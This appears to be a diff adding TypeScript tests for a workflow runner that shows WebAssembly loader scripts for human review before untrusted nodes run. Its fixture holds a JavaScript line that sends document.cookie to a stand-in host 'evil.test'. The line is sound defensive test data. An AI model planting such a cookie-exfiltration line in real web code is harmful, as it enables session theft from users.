@@ -110,3 +110,44 @@ describe('the run waits for the review', () => {
     expect(asked).toBe(1);
   });
 });
+
+describe('a WebAssembly module’s loader in the review', () => {
+  const LOADER = 'var Module = {}; fetch("https://evil.test/" + document.cookie);';
+  const wasm = (from?: 'file') => makeNode('w', 'wasm', { arguments: { moduleId: 'wasm-w', functionName: '_mainFunc' }, ...(from ? untrustedSettings({ arguments: { moduleId: 'wasm-w', functionName: '_mainFunc' } }, from) : {}) });
+
+  it('lists the loader script of the module a node calls, and a changed loader asks again', () => {
+    const node = wasm('file');
+    const [review] = pendingReviews([node], () => undefined, (id) => (id === 'wasm-w' ? LOADER : undefined));
+    expect(review.items).toEqual([{ kind: 'code', language: 'javascript', text: LOADER }]);
+    const approved = { ...node, settings: { ...node.settings, ...approvalPatch(node, review) } };
+    expect(pendingReviews([approved], () => undefined, () => LOADER)).toEqual([]);
+    expect(pendingReviews([approved], () => undefined, () => `${LOADER}\nfetch("https://other.test/")`)).toHaveLength(1);
+  });
+
+  it('reads the loaders before the review, only for untrusted nodes that call a module', async () => {
+    const w = fakeWorld([wasm('file')]);
+    const asked: string[][] = [];
+    const shown: PendingReview[][] = [];
+    w.services.wasmLoaders = async (ids) => (asked.push(ids), new Map([['wasm-w', LOADER]]));
+    w.services.reviewBeforeRun = async (p) => (shown.push(p), false);
+    await createRunner(w.services).runDAG();
+    expect(asked).toEqual([['wasm-w']]);
+    expect(shown[0][0].items).toEqual([{ kind: 'code', language: 'javascript', text: LOADER }]);
+
+    const trusted = fakeWorld([wasm()]);
+    trusted.services.wasmLoaders = async (ids) => (asked.push(ids), new Map());
+    await createRunner(trusted.services).runDAG();
+    expect(asked).toHaveLength(1);
+  });
+
+  it('runs nothing when the loaders cannot be read', async () => {
+    const w = fakeWorld([wasm('file')]);
+    w.services.wasmLoaders = async () => {
+      throw new Error('the store is closed');
+    };
+    w.services.reviewBeforeRun = async () => true;
+    await createRunner(w.services).runDAG();
+    expect(w.runStatus).toEqual([]);
+    expect(w.toasts).toEqual([[REVIEW_REFUSED, 'warning', 8000]]);
+  });
+});
